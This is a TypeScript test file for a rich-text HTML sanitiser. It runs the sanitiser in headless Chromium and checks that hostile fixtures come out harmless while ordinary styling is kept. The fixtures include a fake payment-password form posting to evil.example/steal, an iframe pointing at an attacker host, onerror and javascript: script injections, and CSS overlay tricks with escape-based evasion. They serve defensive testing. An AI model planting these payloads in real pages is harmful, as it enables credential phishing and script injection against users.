/**
 * The rich-text sanitiser in the engine that parses what it keeps: hostile fixtures go in, and what comes
 * out holds nothing that runs, leaves its box or asks for input, while ordinary styling survives.
 */
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { chromium, type Browser, type Page } from 'playwright-core';
import { build } from 'vite';
import { findChromium, ROOT } from './harness';

let browser: Browser;
let page: Page;

/** The sanitiser and DOMPurify, bundled for the page as one script that sets `window.__sanitize`. */
async function bundle(): Promise<string> {
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: {
        entry: path.join(ROOT, 'src/core/views/sanitize.ts'),
        formats: ['iife'],
        name: '__sanitizeModule',
      },
    },
  });
  const outputs = (Array.isArray(out) ? out : [out]) as { output: { type: string; code?: string }[] }[];
  const chunk = outputs[0].output.find((o) => o.type === 'chunk');
  return `${chunk!.code}\nwindow.__sanitize = __sanitizeModule.sanitizeRichText;`;
}

beforeAll(async () => {
  const script = await bundle();
  browser = await chromium.launch({
    executablePath: findChromium(),
    headless: true,
    args: [
      '--disable-background-networking',
      '--disable-component-update',
      '--disable-sync',
      '--no-first-run',
    ],
  });
  page = await browser.newPage();
  await page.setContent('<!doctype html><html><body></body></html>');
  await page.addScriptTag({ content: script });
});
afterAll(() => browser?.close());

interface Outcome {
  text: string;
  /** Elements, attributes and style properties of the output that must never survive. */
  left: string[];
  /** The inline styles kept, element by element. */
  styles: string[];
}

async function sanitize(html: string): Promise<Outcome> {
  return page.evaluate((input) => {
    const w = window as unknown as { __sanitize(html: string): string };
    const out = w.__sanitize(input);
    const doc = new DOMParser().parseFromString(`<body>${out}</body>`, 'text/html');
    const left: string[] = [];
    const tags =
      'script,style,link,meta,base,form,input,button,select,option,textarea,iframe,frame,object,embed,dialog,template,svg,math';
    for (const el of doc.body.querySelectorAll(tags)) left.push(`<${el.localName}>`);
    for (const el of doc.body.querySelectorAll('*')) {
      for (const a of el.getAttributeNames())
        if (/^(on|class$|popover|form|autofocus|contenteditable|data-)/.test(a)) left.push(`@${a}`);
      const s = (el as HTMLElement).style;
      for (const p of ['position', 'z-index', 'top', 'left', 'right', 'bottom', 'transform', 'translate'])
        if (s.getPropertyValue(p)) left.push(`${p}:${s.getPropertyValue(p)}`);
      const href = el.getAttribute('href');
      if (href && /^\s*javascript:/i.test(href)) left.push('javascript:');
    }
    const styles = [...doc.body.querySelectorAll('[style]')].map((el) => (el as HTMLElement).style.cssText);
    return { text: doc.body.textContent ?? '', left, styles };
  }, html);
}

describe('the rich-text sanitiser', () => {
  it.each([
    ['a page-wide style sheet', '<p>活动说明</p><style>body{display:none}.screen-nav{opacity:0}</style>', []],
    [
      'a full-screen cover',
      '<div style="position:fixed;inset:0;z-index:99999;background:rgb(255, 0, 0)">覆盖</div>',
      ['background: rgb(255, 0, 0);'],
    ],
    [
      'positioning in capitals and with a priority',
      '<div style="POSITION : Absolute !important; TOP:0">x</div>',
      [],
    ],
    ['positioning spelt with a CSS escape', '<div style="posit\\69on: fixed; left: 0">x</div>', []],
    ['a shifted block', '<div style="transform: translateY(-400px); translate: 0 -400px">x</div>', []],
    [
      'a stacking order alone',
      '<p style="z-index: 2147483647; color: rgb(0, 128, 0)">x</p>',
      ['color: rgb(0, 128, 0);'],
    ],
    [
      'a fake payment form',
      '<form action="https://evil.example/steal"><label>请输入支付密码</label><input type="password" name="pwd">' +
        '<select><option>工商银行</option></select><textarea></textarea><button type="submit">确认支付</button></form>',
      [],
    ],
    [
      'an embedded page',
      '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x">',
      [],
    ],
    ['a dialog and a popover', '<dialog open>弹窗</dialog><div popover id="p">浮层</div>', []],
    ['the app’s own classes', '<div class="van-overlay van-toast web-view">提示</div>', []],
    [
      'scripts, handlers and script links',
      '<img src="x" onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">领取</a>',
      [],
    ],
  ])('%s leaves nothing behind', async (_name, html, styles) => {
    const out = await sanitize(html);
    expect(out.left).toEqual([]);
    expect(out.styles).toEqual(styles);
  });

  it('keeps the words of dropped fields and the ordinary styling of the text', async () => {
    const out = await sanitize(
      '<p style="color: rgb(51, 51, 51); font-size: 16px; text-align: center">新春换电季</p>' +
        '<form><button>确认支付</button></form><img src="/demo/a.png" alt="海报" style="width: 100%">',
    );
    expect(out.text).toBe('新春换电季确认支付');
    expect(out.styles).toEqual([
      'color: rgb(51, 51, 51); font-size: 16px; text-align: center;',
      'width: 100%;',
    ]);
    expect(out.left).toEqual([]);
  });
});
